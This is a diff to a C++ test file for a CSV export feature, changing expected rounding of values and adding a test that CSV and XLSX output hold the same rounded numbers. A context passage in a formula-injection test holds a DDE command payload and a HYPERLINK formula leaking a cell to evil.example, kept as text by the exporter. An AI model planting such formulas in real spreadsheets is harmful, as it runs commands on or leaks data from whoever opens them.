@@ -2,7 +2,10 @@
 // separator and decimal mark, cancelling and failing without leaving a file behind.
 #include "ops/csvexport.h"
 
+#include "io/logwriter.h"
 #include "model/datetime.h"
+#include "ops/channelops.h"
+#include "ops/xlsxexport.h"
 
 #include <QBuffer>
 #include <QDate>
@@ -12,6 +15,7 @@
 #include <QJsonDocument>
 #include <QLocale>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QStandardPaths>
 #include <QTemporaryDir>
 
@@ -67,10 +71,10 @@ TEST(CsvExport, TextOfHeaderValuesTimesAndComments) {
     EXPECT_EQ(Csv(*rec, opt).toStdString(),
               "Time;\"X \"\"a\"\";b,c [nT]\";\"E [V/m]\";Comment\r\n"
               "2024-03-04T23:59:59.250;1,5;0;\r\n"
-              "2024-03-04T23:59:59.500;-0,000123456;1;\"Hallo; \"\"Welt\"\"\nZeile 2\"\r\n"
-              "2024-03-04T23:59:59.750;123456,79;2;\r\n"
+              "2024-03-04T23:59:59.500;0;1;\"Hallo; \"\"Welt\"\"\nZeile 2\"\r\n"
+              "2024-03-04T23:59:59.750;123457;2;\r\n"
               "2024-03-05T00:00:00.000;;3;\"0003.WAV\nzweiter\"\r\n"
-              "2024-03-05T00:00:00.250;7e-09;4;\r\n");
+              "2024-03-05T00:00:00.250;0;4;\r\n");
 
     // A part of the recording, one channel, comma and point: the decimal comma would split the
     // field and is quoted; local times hold a blank and are quoted as well.
@@ -96,7 +100,7 @@ TEST(CsvExport, TextOfHeaderValuesTimesAndComments) {
 }
 
 // The file as a spreadsheet reads it: Python's csv module with the separator, every row back
-// with the same items, every value back as the same float.
+// with the same items, every value back as the number a log holds.
 TEST(CsvExport, RoundTripThroughPythonCsv) {
     const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
     if (python.isEmpty()) GTEST_SKIP() << "python3 is not installed: the round trip through its csv module is skipped";
@@ -146,8 +150,8 @@ TEST(CsvExport, RoundTripThroughPythonCsv) {
                     continue;
                 }
                 bool ok = false;
-                const float back = cell.replace(c.decimal, u'.').toFloat(&ok);
-                EXPECT_TRUE(ok && back == v) << what.toStdString() << " " << cell.toStdString();
+                const double back = cell.replace(c.decimal, u'.').toDouble(&ok);
+                EXPECT_TRUE(ok && back == RoundAsLogged(v)) << what.toStdString() << " " << cell.toStdString();
             }
         }
         EXPECT_EQ(rows[2].toArray()[3].toString(), QStringLiteral("Hallo; \"Welt\"\nZeile 2"));
@@ -203,4 +207,51 @@ TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
               "Time;\"'=cmd|' /C calc'!A0\";Comment\r\n"
               "2024-03-04T12:00:00.000;-2,5;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"\r\n"
               "2024-03-04T12:00:01.000;1;'@SUM(A1:A9)\r\n");
+}
+
+// A converted channel's float noise (78.69 nT is the float 0.78690004 in mG) stays out of the
+// export: the CSV holds each value as Save writes it, and the workbook's cell the same number.
+TEST(CsvExport, ConvertedChannelIsRoundedAsTheWorkbookHasIt) {
+    TRecording rec;
+    auto k = std::make_unique<TKanal>(QStringLiteral("X"), 'B');
+    const float nT[] = {78.69f, 125.1f, -0.04f, 1234.5f, 99999.5f};
+    k->SetSampleCount(5);
+    for (int i = 0; i < 5; ++i) {
+        rec.TimeAxis.push_back(EncodeDateTime({2024, 3, 4, 12, 0, i, 0}));
+        k->Values[std::size_t(i)] = nT[i];
+    }
+    k->ValuesChanged();
+    rec.Channels.push_back(std::move(k));
+    rec.SelectedChannel = 0;
+    ASSERT_EQ(ConvertTeslaGauss(rec), 'b');
+    CsvExportOptions opt = CsvAllOf(rec);
+    opt.Decimal = u'.';
+    const QList<QByteArray> lines = Csv(rec, opt).split('\n');
+    ASSERT_EQ(lines.size(), 7);
+    const char* const expected[] = {"0.787", "1.251", "0", "12.35", "1000"};
+    std::vector<double> csv;
+    for (int i = 0; i < 5; ++i) {
+        const QByteArray cell = lines[i + 1].split(';')[1];
+        EXPECT_EQ(cell.toStdString(), expected[i]) << i;
+        csv.push_back(cell.toDouble());
+    }
+
+    if (QStandardPaths::findExecutable(QStringLiteral("unzip")).isEmpty()) GTEST_SKIP() << "unzip is not installed";
+    QTemporaryDir dir;
+    const QString xlsx = dir.filePath(QStringLiteral("values.xlsx"));
+    ASSERT_TRUE(ExportXlsxFile(xlsx, rec, opt));
+    QProcess unzip;
+    unzip.start(QStringLiteral("unzip"), {QStringLiteral("-p"), xlsx, QStringLiteral("xl/worksheets/sheet1.xml")});
+    ASSERT_TRUE(unzip.waitForFinished(30000));
+    const QString sheet = QString::fromUtf8(unzip.readAllStandardOutput());
+    const QRegularExpression cellValue(QStringLiteral("<c r=\"B(\\d+)\"[^>]*><v>([^<]*)</v>"));
+    int cells = 0;
+    for (auto m = cellValue.globalMatch(sheet); m.hasNext();) {
+        const auto match = m.next();
+        const int row = match.captured(1).toInt();  // the header is row 1
+        ASSERT_TRUE(row >= 2 && row <= 6) << row;
+        EXPECT_EQ(match.captured(2).toDouble(), csv[std::size_t(row - 2)]) << row;
+        ++cells;
+    }
+    EXPECT_EQ(cells, 5);
 }
